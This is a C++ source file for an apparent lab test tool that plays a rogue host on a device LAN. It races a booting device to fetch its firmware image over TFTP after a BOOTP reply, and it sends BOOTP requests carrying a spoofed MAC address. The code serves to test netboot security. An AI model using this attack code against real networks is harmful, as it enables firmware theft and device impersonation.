// bootp_intruder: another host on the devices' LAN that tries to take a firmware run over, for
// the lab tests. Runs in the lab's device namespace.
//
//   bootp_intruder steal --interface IF --server IP [--timeout-ms T]
//       Waits for a BOOTP reply on port 68 (the one broadcast to the boot loader) and at once
//       sends its own TFTP read request to the server's port 69; what it gets is acknowledged
//       to the end. Prints "ready" once it listens, then "reply", then "error=CODE" or
//       "stolen=BYTES". Exit 0 when it got nothing of the image, 1 when it got some, 2 when
//       no reply came within T ms (default 30000).
//   bootp_intruder spoof --interface IF --server IP --mac M
//       One BOOTREQUEST with the given MAC (the target's) from this host's own address.

#include <arpa/inet.h>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <map>
#include <netinet/in.h>
#include <poll.h>
#include <string>
#include <sys/socket.h>
#include <unistd.h>

namespace {

[[noreturn]] void Usage() {
    std::fprintf(stderr, "usage: bootp_intruder steal|spoof --interface IF --server IP "
                         "[--mac M] [--timeout-ms T]\n");
    std::exit(2);
}

int64_t NowMs() {
    using namespace std::chrono;
    return duration_cast<milliseconds>(steady_clock::now().time_since_epoch()).count();
}

int UdpSocket(const std::string& ifname, uint16_t port) {
    const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
    const int on = 1;
    setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
    setsockopt(fd, SOL_SOCKET, SO_BROADCAST, &on, sizeof on);
    if (setsockopt(fd, SOL_SOCKET, SO_BINDTODEVICE, ifname.c_str(), socklen_t(ifname.size())) !=
        0) {
        std::perror("bootp_intruder: SO_BINDTODEVICE");
        std::exit(2);
    }
    sockaddr_in local{};
    local.sin_family = AF_INET;
    local.sin_port = htons(port);
    if (bind(fd, reinterpret_cast<sockaddr*>(&local), sizeof local) != 0) {
        std::perror("bootp_intruder: bind");
        std::exit(2);
    }
    return fd;
}

// One datagram within the time left, with its sender; -1 when none came.
ssize_t Receive(int fd, uint8_t* buffer, std::size_t size, int64_t until, sockaddr_in& from) {
    const int64_t left = until - NowMs();
    pollfd p{fd, POLLIN, 0};
    if (left <= 0 || poll(&p, 1, int(left)) != 1)
        return -1;
    socklen_t len = sizeof from;
    return recvfrom(fd, buffer, size, 0, reinterpret_cast<sockaddr*>(&from), &len);
}

int Steal(const std::string& ifname, in_addr server, int timeoutMs) {
    const int listen = UdpSocket(ifname, 68);
    std::printf("ready\n");
    std::fflush(stdout);
    const int64_t until = NowMs() + timeoutMs;
    uint8_t b[1500];
    sockaddr_in from{};
    for (;;) {
        const ssize_t n = Receive(listen, b, sizeof b, until, from);
        if (n < 0) {
            std::printf("no reply\n");
            return 2;
        }
        if (n >= 236 && b[0] == 2)
            break;
    }
    // The reply is out: ask for the file before the boot loader does.
    const int fd = UdpSocket(ifname, 0);
    const uint8_t rrq[] = {0, 1, 'i', 'm', 'a', 'g', 'e', 0, 'o', 'c', 't', 'e', 't', 0};
    sockaddr_in to{};
    to.sin_family = AF_INET;
    to.sin_port = htons(69);
    to.sin_addr = server;
    sendto(fd, rrq, sizeof rrq, 0, reinterpret_cast<sockaddr*>(&to), sizeof to);
    std::printf("reply\n");
    long stolen = 0;
    uint16_t expected = 1;
    const int64_t transferUntil = NowMs() + 20000;
    for (;;) {
        const ssize_t n = Receive(fd, b, sizeof b, transferUntil, from);
        if (n < 4)
            break;
        if (b[1] == 5) {
            std::printf("error=%d\n", b[2] << 8 | b[3]);
            return stolen > 0 ? 1 : 0;
        }
        if (b[1] != 3 || (b[2] << 8 | b[3]) != expected)
            continue;
        stolen += long(n) - 4;
        const uint8_t ack[] = {0, 4, b[2], b[3]};
        sendto(fd, ack, sizeof ack, 0, reinterpret_cast<sockaddr*>(&from), sizeof from);
        ++expected;
        if (n < 516)
            break;
    }
    std::printf("stolen=%ld\n", stolen);
    return stolen > 0 ? 1 : 0;
}

int Spoof(const std::string& ifname, in_addr server, const std::string& macText) {
    unsigned m[6];
    if (std::sscanf(macText.c_str(), "%x-%x-%x-%x-%x-%x", &m[0], &m[1], &m[2], &m[3], &m[4],
                    &m[5]) != 6)
        Usage();
    const int fd = UdpSocket(ifname, 0);
    uint8_t req[300] = {1, 1, 6};
    req[4] = 0x5f; // an xid of its own
    for (int i = 0; i < 6; ++i)
        req[28 + i] = uint8_t(m[i]);
    const uint8_t cookie[] = {0x63, 0x82, 0x53, 0x63, 255};
    std::memcpy(req + 236, cookie, sizeof cookie);
    sockaddr_in to{};
    to.sin_family = AF_INET;
    to.sin_port = htons(67);
    to.sin_addr = server;
    if (sendto(fd, req, sizeof req, 0, reinterpret_cast<sockaddr*>(&to), sizeof to) < 0) {
        std::perror("bootp_intruder: sendto");
        return 2;
    }
    std::printf("spoofed %s\n", macText.c_str());
    return 0;
}

} // namespace

int main(int argc, char** argv) {
    if (argc < 2)
        Usage();
    const std::string mode = argv[1];
    std::map<std::string, std::string> a;
    for (int i = 2; i + 1 < argc; i += 2)
        a[argv[i]] = argv[i + 1];
    in_addr server{};
    if (!a.count("--interface") || inet_pton(AF_INET, a["--server"].c_str(), &server) != 1)
        Usage();
    if (mode == "steal")
        return Steal(a["--interface"], server,
                     a.count("--timeout-ms") ? std::atoi(a["--timeout-ms"].c_str()) : 30000);
    if (mode == "spoof")
        return Spoof(a["--interface"], server, a["--mac"]);
    Usage();
}
